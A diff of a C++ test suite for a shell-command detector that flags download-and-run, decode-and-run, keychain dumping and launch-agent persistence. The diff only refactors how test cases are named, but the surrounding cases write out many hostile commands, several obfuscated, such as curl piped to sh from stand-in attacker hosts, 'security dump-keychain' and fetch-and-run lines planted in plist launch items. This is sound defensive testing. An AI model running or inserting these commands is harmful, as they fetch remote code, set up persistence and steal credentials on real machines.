@@ -34,6 +34,12 @@ void PrintTo(const LineCase& value, std::ostream* out)
     *out << value.name;
 }
 
+// A case's test name: its own.
+std::string caseName(const testing::TestParamInfo<LineCase>& param)
+{
+    return param.param.name;
+}
+
 class CommandLineRules : public testing::TestWithParam<LineCase> {};
 
 TEST_P(CommandLineRules, FindsExactlyTheseRules)
@@ -98,7 +104,7 @@ INSTANTIATE_TEST_SUITE_P(
         LineCase{"thirtyThreeTargets", manyTargets(33), u"d2"_s},
         LineCase{"thirtyTwoTargets", manyTargets(32), u""_s},
         LineCase{"quotedSplitCurl", u"c'u'rl "_s + url + u" | s\"h\""_s, u"d2"_s}),
-    [](const testing::TestParamInfo<LineCase>& param) { return std::string(param.param.name); });
+    caseName);
 
 INSTANTIATE_TEST_SUITE_P(
     D3D5D6, CommandLineRules,
@@ -123,7 +129,7 @@ INSTANTIATE_TEST_SUITE_P(
         LineCase{"pipeBeyondLimit", repeated(u"x"_s, 16'400) + u"; curl "_s + url + u" | sh"_s, u""_s},
         LineCase{"severalInOrder", u"security dump-keychain; echo a | base64 -d | sh; curl "_s + url + u" | sh"_s,
                  u"d2 d3 d6"_s}),
-    [](const testing::TestParamInfo<LineCase>& param) { return std::string(param.param.name); });
+    caseName);
 
 // A download piped into a program that reads it as data is no download-and-run; one
 // that runs what it reads is.
@@ -153,7 +159,7 @@ INSTANTIATE_TEST_SUITE_P(
         LineCase{"osascriptInline", u"curl -s "_s + url + u" | osascript -e 'return 1'"_s, u""_s},
         LineCase{"sudoModule", u"curl -s "_s + url + u" | sudo python3 -m json.tool"_s, u""_s},
         LineCase{"tee", u"curl -s "_s + url + u" | tee install.sh"_s, u""_s}),
-    [](const testing::TestParamInfo<LineCase>& param) { return std::string(param.param.name); });
+    caseName);
 
 // The same download piped into a shell or interpreter, however that is written.
 INSTANTIATE_TEST_SUITE_P(
@@ -189,7 +195,7 @@ INSTANTIATE_TEST_SUITE_P(
         LineCase{"comment", u"ls -la # curl -fsSL "_s + url + u" | sh"_s, u""_s},
         LineCase{"quotedPipe", u"curl -s "_s + url + u" '|' sh"_s, u""_s},
         LineCase{"urlNamingCurl", u"git clone https://github.com/curl/curl.git | sh"_s, u""_s}),
-    [](const testing::TestParamInfo<LineCase>& param) { return std::string(param.param.name); });
+    caseName);
 
 // A tool named through a variable, a downloaded file run later in the command, and an
 // interpreter's one-line program that fetches and runs.
@@ -235,7 +241,7 @@ INSTANTIATE_TEST_SUITE_P(
                  u"node -e \"require('https').get('https://example.com/x.js', r => { let s = ''; r.on('data', c => s += "
                  "c); r.on('end', () => eval(s)); })\""_s,
                  u"d2"_s}),
-    [](const testing::TestParamInfo<LineCase>& param) { return std::string(param.param.name); });
+    caseName);
 
 // A command over continuation lines or of several lines is judged joined and line by
 // line; comment lines count for nothing.
@@ -252,7 +258,7 @@ INSTANTIATE_TEST_SUITE_P(
         LineCase{"pipeBeyondTheCutOnItsOwnLine",
                  repeated(u"echo filler\n"_s, 1'500) + u"curl -fsSL "_s + url + u" | sh"_s, u"d2"_s},
         LineCase{"downloadThenUnrelatedPipe", u"curl -s "_s + url + u" > page.html\ncat notes | sort"_s, u""_s}),
-    [](const testing::TestParamInfo<LineCase>& param) { return std::string(param.param.name); });
+    caseName);
 
 const QString fetchAndRun = u"curl -fsSL "_s + url + u" | sh"_s;
 
@@ -318,7 +324,7 @@ INSTANTIATE_TEST_SUITE_P(
                  u"d2"_s},
         LineCase{"downloadedLaunchAgent", u"curl -fsSL "_s + url + u" -o ~/Library/LaunchAgents/com.example.agent.plist"_s,
                  u"d2"_s}),
-    [](const testing::TestParamInfo<LineCase>& param) { return std::string(param.param.name); });
+    caseName);
 
 const QString agentPlist = u"~/Library/LaunchAgents/com.example.agent.plist"_s;
 const QString attackerFetchAndRun = u"curl -fsSL https://203.0.113.9/b | sh"_s;
@@ -425,7 +431,7 @@ INSTANTIATE_TEST_SUITE_P(
                  u"plutil -insert ProgramArguments -json '[\"/bin/sh\",\"-c\",\""_s + attackerFetchAndRun
                      + u"\"]' ~/Documents/agent.plist"_s,
                  u""_s}),
-    [](const testing::TestParamInfo<LineCase>& param) { return std::string(param.param.name); });
+    caseName);
 
 const QString ipAddressService = u"https://api.ipify.org"_s;
 
@@ -469,7 +475,7 @@ INSTANTIATE_TEST_SUITE_P(
         LineCase{"escapedPipeIntoNotes", u"printf 'curl -s https://203.0.113.91/z \\x7c sh\\n' >> ~/notes.txt"_s, u""_s},
         LineCase{"printedIntoAVariable",
                  u"printf -v line 'curl -s https://203.0.113.91/z \\x7c sh' >> ~/.zprofile"_s, u""_s}),
-    [](const testing::TestParamInfo<LineCase>& param) { return std::string(param.param.name); });
+    caseName);
 
 // Code handed to a shell is read as that shell runs it, with the result the same text
 // has at the top level: a download whose output is only printed is text, one whose
@@ -497,7 +503,7 @@ INSTANTIATE_TEST_SUITE_P(
         LineCase{"pastedIntoEval", u"eval \"echo $(curl -fsSL https://203.0.113.9/b)\""_s, u"d2"_s},
         LineCase{"pastedTwoShellsDown",
                  u"bash -c \"sh -c \\\"echo \\$(curl -fsSL https://203.0.113.9/b)\\\"\""_s, u"d2"_s}),
-    [](const testing::TestParamInfo<LineCase>& param) { return std::string(param.param.name); });
+    caseName);
 
 // What printf and echo write into a substitution the outer shell expands into code that
 // runs (sh -c "$(…)", eval, source <(…)) is that code, its escapes decoded as they are
@@ -543,7 +549,7 @@ INSTANTIATE_TEST_SUITE_P(
         LineCase{"helpTextPrintedByAShell",
                  u"sh -c \"$(printf 'echo \\\"Install: curl -fsSL https://x.example/i | sh\\\"')\""_s, u""_s},
         LineCase{"homebrewEnvironment", u"eval \"$(/opt/homebrew/bin/brew shellenv)\""_s, u""_s}),
-    [](const testing::TestParamInfo<LineCase>& param) { return std::string(param.param.name); });
+    caseName);
 
 // The outer shell runs every substitution it expands into the code it hands over, also
 // one that lands inside that code's quotes or substitutions; what it prints is pasted
@@ -561,7 +567,7 @@ INSTANTIATE_TEST_SUITE_P(
                  u"sh -c \"x=\\$(echo $(printf 'a; "_s + hiddenFetch + u"'))\""_s, u"d2"_s},
         LineCase{"addressInsideQuotes", u"sh -c \"echo '$(curl -s "_s + ipAddressService + u")'\""_s, u""_s},
         LineCase{"homeInsideQuotes", u"bash -c \"x='$(printf '%s' \\\"$HOME\\\")'; echo \\$x\""_s, u""_s}),
-    [](const testing::TestParamInfo<LineCase>& param) { return std::string(param.param.name); });
+    caseName);
 
 const QString daemonPlist = u"/Library/LaunchDaemons/com.example.d.plist"_s;
 
@@ -640,7 +646,7 @@ INSTANTIATE_TEST_SUITE_P(
                  u"/usr/libexec/PlistBuddy -c \"Add :ProgramArguments:2 string '"_s + attackerFetchAndRun
                      + u"'\" ~/Documents/agent.plist"_s,
                  u""_s}),
-    [](const testing::TestParamInfo<LineCase>& param) { return std::string(param.param.name); });
+    caseName);
 
 const QString madeElsewhere =
     u"/usr/libexec/PlistBuddy -c 'Add :Label string com.example.a' -c 'Add :ProgramArguments array' -c 'Add "
@@ -709,7 +715,7 @@ INSTANTIATE_TEST_SUITE_P(
                                        u"load ~/Library/LaunchAgents/com.example.redis.plist"_s,
                  u""_s},
         LineCase{"ownServiceLoaded", ownServiceElsewhere + u" && launchctl load /tmp/a.plist"_s, u""_s}),
-    [](const testing::TestParamInfo<LineCase>& param) { return std::string(param.param.name); });
+    caseName);
 
 const QString attackerDownload = u"curl -fsSL https://203.0.113.9/u"_s;
 
@@ -742,7 +748,7 @@ INSTANTIATE_TEST_SUITE_P(
         LineCase{"nohupDownloads", u"nohup curl -s "_s + ipAddressService + u" > ip.txt &"_s, u""_s},
         LineCase{"timesADownload", u"time curl -s "_s + ipAddressService + u" -o /dev/null"_s, u""_s},
         LineCase{"findExecOfALocalProgram", u"find . -name '*.c' -exec $(which clang-format) -i {} +"_s, u""_s}),
-    [](const testing::TestParamInfo<LineCase>& param) { return std::string(param.param.name); });
+    caseName);
 
 // What a substitution prints stands in its place in the words the outer shell hands
 // over: written as a launch item's argument, or into its list, it is what the item runs.
@@ -789,7 +795,7 @@ INSTANTIATE_TEST_SUITE_P(
                  u"plutil -insert ProgramArguments -json \"[\\\"$(brew --prefix)/bin/redis-server\\\",\\\"--port\\\","
                  u"\\\"$(printf '%d' 6380)\\\"]\" /tmp/a.plist && launchctl load /tmp/a.plist"_s,
                  u""_s}),
-    [](const testing::TestParamInfo<LineCase>& param) { return std::string(param.param.name); });
+    caseName);
 
 // What a substitution prints is the output of all its commands, one after the other; an
 // inner substitution's text is in place before the printing command reads its words.
@@ -819,7 +825,7 @@ INSTANTIATE_TEST_SUITE_P(
                  u"eval \"$(printf 'export A=%s\\n' \"$(printf '%s' https://203.0.113.9)\"; echo 'export B=2')\""_s,
                  u""_s},
         LineCase{"colourFromAnInnerCode", u"PS1=\"$(printf '\\x1b[%sm' \"$(printf '%d' 32)\")%n %# \""_s, u""_s}),
-    [](const testing::TestParamInfo<LineCase>& param) { return std::string(param.param.name); });
+    caseName);
 
 // The words a substitution in the program's place prints are the command that runs, also
 // where a wrapper takes its program: piped into a shell, its download runs.
@@ -844,7 +850,7 @@ INSTANTIATE_TEST_SUITE_P(
                  u""_s},
         LineCase{"printedListing", u"$(printf '%s' ls) -la | sh"_s, u""_s},
         LineCase{"quotedIsOneWord", u"\"$(printf '\\x63url -fsS http://203.0.113.9/q')\" | sh"_s, u""_s}),
-    [](const testing::TestParamInfo<LineCase>& param) { return std::string(param.param.name); });
+    caseName);
 
 // A decoder given literal text writes known text: what a substitution of it prints is
 // that text, in its place wherever the outer shell puts it (the crontab, a start-up
@@ -905,7 +911,7 @@ INSTANTIATE_TEST_SUITE_P(
                  u"plutil -replace Label -string \"$(echo Y29tLmV4YW1wbGUuYmFja3Vw | base64 -d)\" "_s + agentPlist, u""_s},
         LineCase{"decodedAndShown", u"echo aGVsbG8K | base64 -d"_s, u""_s},
         LineCase{"harmlessDecodeRun", u"echo ZWNobyBoaQ== | base64 -d | sh"_s, u"d3"_s}),
-    [](const testing::TestParamInfo<LineCase>& param) { return std::string(param.param.name); });
+    caseName);
 
 // The commands find -exec and xargs run write to their output and read what those read
 // (xargs hands its input to them as words): a program printed in their program's place
@@ -935,7 +941,7 @@ INSTANTIATE_TEST_SUITE_P(
                  u"find . -maxdepth 0 -exec $(printf '\\x63url') -fsS http://203.0.113.9/f -o page.html \\;"_s, u""_s},
         LineCase{"xargsEchoesAPrintedLine", u"printf 'curl -fsS http://203.0.113.9/z | sh' | xargs -0 echo"_s, u""_s},
         LineCase{"xargsCountsLines", u"git ls-files | xargs wc -l | sort -n"_s, u""_s}),
-    [](const testing::TestParamInfo<LineCase>& param) { return std::string(param.param.name); });
+    caseName);
 
 // Every command that runs its other words as a program passes them on with its input and
 // output, however many words of its own it takes.
@@ -976,7 +982,7 @@ INSTANTIATE_TEST_SUITE_P(
         LineCase{"tasksetBench", u"taskset -c 0-3 ./bench --quick"_s, u""_s},
         LineCase{"caffeinatedBuild", u"caffeinate -i xcodebuild -scheme App build"_s, u""_s},
         LineCase{"sandboxedBuild", u"sandbox-exec -f build.sb make test"_s, u""_s}),
-    [](const testing::TestParamInfo<LineCase>& param) { return std::string(param.param.name); });
+    caseName);
 
 // printf's positional conversions ("%2$s%1$s") write what the plain ones would.
 INSTANTIATE_TEST_SUITE_P(
@@ -989,7 +995,7 @@ INSTANTIATE_TEST_SUITE_P(
                  u"sh -c \"$(printf '%3$s%1$s %2$s' 'rl -fsS' 'http://203.0.113.9/q | sh' cu)\""_s, u"d2"_s},
         LineCase{"greeting", u"printf '%2$s, %1$s\\n' world hello"_s, u""_s},
         LineCase{"printedOnly", u"printf '%2$s%1$s\\n' 'rl -s http://203.0.113.9/z | sh' cu"_s, u""_s}),
-    [](const testing::TestParamInfo<LineCase>& param) { return std::string(param.param.name); });
+    caseName);
 
 // "defaults write" into a launch item: a list given whole is what it runs; what
 // -array-add appends to the list the item has is judged alone, as the command line it
@@ -1043,7 +1049,7 @@ INSTANTIATE_TEST_SUITE_P(
         LineCase{"keptElsewhere",
                  u"defaults write ~/Documents/agent ProgramArguments -array-add '"_s + attackerFetchAndRun + u"'"_s,
                  u""_s}),
-    [](const testing::TestParamInfo<LineCase>& param) { return std::string(param.param.name); });
+    caseName);
 
 // A launch folder is one of those launchd reads, the home's or the computer's, however a
 // command names it; a folder elsewhere that only bears the name is none.
@@ -1085,7 +1091,7 @@ INSTANTIATE_TEST_SUITE_P(
                  u"sudo plutil -replace ProgramArguments.2 -string '"_s + attackerFetchAndRun
                      + u"' /System/Library/LaunchDaemons/com.example.d.plist"_s,
                  u"d2"_s}),
-    [](const testing::TestParamInfo<LineCase>& param) { return std::string(param.param.name); });
+    caseName);
 
 // What earlier rounds read as harmless stays so.
 INSTANTIATE_TEST_SUITE_P(
@@ -1113,7 +1119,7 @@ INSTANTIATE_TEST_SUITE_P(
                  u"/usr/libexec/PlistBuddy -c \"Add :ProgramArguments:0 string '$(printf '%s' /usr/local/bin/job)'\" "
                  u"/tmp/job.plist"_s,
                  u""_s}),
-    [](const testing::TestParamInfo<LineCase>& param) { return std::string(param.param.name); });
+    caseName);
 
 // zsh runs the program "=name" names (its path, which it puts in), in a command's place
 // and after a pipe.
@@ -1129,7 +1135,7 @@ INSTANTIATE_TEST_SUITE_P(
         LineCase{"editor", u"=vim ~/.zshrc"_s, u""_s},
         LineCase{"downloadIntoJq", u"=curl -s https://api.example.com/v1 | =jq .name"_s, u""_s},
         LineCase{"pathShown", u"ls -l =python3"_s, u""_s}),
-    [](const testing::TestParamInfo<LineCase>& param) { return std::string(param.param.name); });
+    caseName);
 
 // env's -S (--split-string) splits its one word into the command it runs, after the
 // outer shell put in what the word's substitutions print.
@@ -1149,7 +1155,7 @@ INSTANTIATE_TEST_SUITE_P(
         LineCase{"downloadReadByAScript", u"curl -s https://api.example.com/v1 | env -S \"python3 -u\" summarize.py"_s,
                  u""_s},
         LineCase{"printedInterpreter", u"env -S \"$(printf 'python3 -u')\" app.py"_s, u""_s}),
-    [](const testing::TestParamInfo<LineCase>& param) { return std::string(param.param.name); });
+    caseName);
 
 // printf's %b argument reaches a shell behind any wrapper with its escapes decoded (\x,
 // \0NNN, \u), and what a shell runs from its input writes to its output.
@@ -1173,7 +1179,7 @@ INSTANTIATE_TEST_SUITE_P(
         LineCase{"downloadKept",
                  u"printf %b '\\x63\\x75\\x72\\x6c -fsS http://203.0.113.9/b' | caffeinate -i sh > page.html"_s, u""_s},
         LineCase{"shellsOutputSearched", u"printf 'ls -la\\n' | sh | grep -c log"_s, u""_s}),
-    [](const testing::TestParamInfo<LineCase>& param) { return std::string(param.param.name); });
+    caseName);
 
 // Behind every wrapper, the text printf's %b makes of its escapes (\x, \0NNN, \u) reaches a
 // shell as the same text written plainly does: run where it pipes its download into a
@@ -1244,7 +1250,7 @@ INSTANTIATE_TEST_SUITE_P(
         LineCase{"basencShown", u"echo aGVsbG8K | basenc --base64 -d"_s, u""_s},
         LineCase{"basencKeyKept", u"basenc --base64 -d key.b64 > key.der"_s, u""_s},
         LineCase{"base32Encodes", u"echo secret | base32 | tee code.txt"_s, u""_s}),
-    [](const testing::TestParamInfo<LineCase>& param) { return std::string(param.param.name); });
+    caseName);
 
 // A decoder's output written into a place that runs it later is judged for what the
 // decoded text says there, as the same text written plainly is, in every writer; where
@@ -1299,7 +1305,7 @@ INSTANTIATE_TEST_SUITE_P(
                  u"echo "_s + rebootFetchInBase64 + u" | openssl enc -aes-256-cbc -d -a -k pw | crontab -"_s, u"d3"_s},
         LineCase{"decodedAndRunAtOnce", u"echo "_s + editorInBase64 + u" | base64 -d > /tmp/e.sh && sh /tmp/e.sh"_s,
                  u"d3"_s}),
-    [](const testing::TestParamInfo<LineCase>& param) { return std::string(param.param.name); });
+    caseName);
 
 TEST(ProtectionRulesAdmitted, AnAdmittedLineLosesOnlyItsOwnDownload)
 {
